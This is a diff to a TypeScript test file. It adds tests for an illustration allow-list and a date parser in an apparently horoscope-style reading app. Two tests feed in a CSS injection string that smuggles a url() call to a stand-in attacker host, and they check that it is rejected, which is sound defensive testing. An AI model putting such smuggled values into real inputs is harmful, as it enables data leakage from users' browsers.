@@ -1,6 +1,16 @@
 import { describe, expect, it } from 'vitest';
 import type { Reading, ReadingContentItem } from '../remote/api-records';
-import { blockHasBar, loadSections, placeIllustrations, readingSections, sectionScoreBar } from './reading-sections';
+import {
+  ILLUSTRATIONS,
+  SECTION_NAMES,
+  blockHasBar,
+  isIllustration,
+  loadSections,
+  placeIllustrations,
+  readingDate,
+  readingSections,
+  sectionScoreBar,
+} from './reading-sections';
 
 const items = (count: number): ReadingContentItem[] =>
   Array.from({ length: count }, (_, i) => ({ text: `p${i}`, in_intro: i % 2 === 0 }));
@@ -35,6 +45,22 @@ describe('placeIllustrations', () => {
     { title: 'no pictures, no marks', count: 5, pictures: [], expected: {} },
   ])('$title', ({ count, pictures, expected }) => {
     expect(marks(placeIllustrations(items(count), pictures))).toEqual(expected);
+  });
+
+  it('drops marks the items brought along, in sections with pictures and without', () => {
+    const hostile = 'hand.svg) , url(http://attacker.example/leak?';
+    const brought = items(3).map((item) => ({ ...item, illustration: hostile }));
+    expect(marks(placeIllustrations(brought, ['heart-line', 'venus']))).toEqual({ 1: 'heart-line', 2: 'venus' });
+    expect(marks(placeIllustrations(brought, []))).toEqual({});
+  });
+
+  it('knows every picture of the section table and nothing else', () => {
+    const sections = readingSections();
+    const used = new Set(SECTION_NAMES.flatMap((name) => sections[name].illustrations));
+    expect([...used].sort()).toEqual([...ILLUSTRATIONS].sort());
+    expect(['hand', 'moon'].every(isIllustration)).toBe(true);
+    const strangers = ['hand.svg) , url(http://attacker.example/leak?', '../logo', 'HAND', '', 42, null, {}];
+    expect(strangers.filter(isIllustration)).toEqual([]);
   });
 
   it('leaves the reading itself unmarked', () => {
@@ -105,5 +131,35 @@ describe('score bars', () => {
   ])('$title', ({ section, bar, block }) => {
     expect(sectionScoreBar(section)).toEqual(bar);
     expect(blockHasBar(section)).toBe(block);
+  });
+});
+
+describe('readingDate', () => {
+  const local = (y: number, m: number, d: number, h = 0, min = 0, s = 0) => new Date(y, m - 1, d, h, min, s).getTime();
+
+  it.each([
+    ['the server form, local time', '2025-06-01 10:00:00', local(2025, 6, 1, 10)],
+    ['ISO with a zone', '2026-01-31T18:05:09Z', Date.UTC(2026, 0, 31, 18, 5, 9)],
+    ['ISO without a zone, local time', '2026-01-31T18:05:09', local(2026, 1, 31, 18, 5, 9)],
+    ['a date alone, local midnight', '2025-06-01', local(2025, 6, 1)],
+    ['milliseconds', 1748772000000, 1748772000000],
+    ['milliseconds as text', '1748772000000', 1748772000000],
+  ])('reads %s', (_name, value, expected) => {
+    expect(readingDate(value)?.getTime()).toBe(expected);
+  });
+
+  it.each([
+    ['a word', 'x'],
+    ['an empty text', ''],
+    ['blanks', '   '],
+    ['no real day', '2025-02-30'],
+    ['out of range', 1e20],
+    ['a year out of range', '300000-01-01'],
+    ['not finite', Number.NaN],
+    ['null', null],
+    ['an object', { date: '2025-06-01' }],
+    ['a list', ['2025-06-01']],
+  ])('gives nothing for %s', (_name, value) => {
+    expect(readingDate(value)).toBeNull();
   });
 });
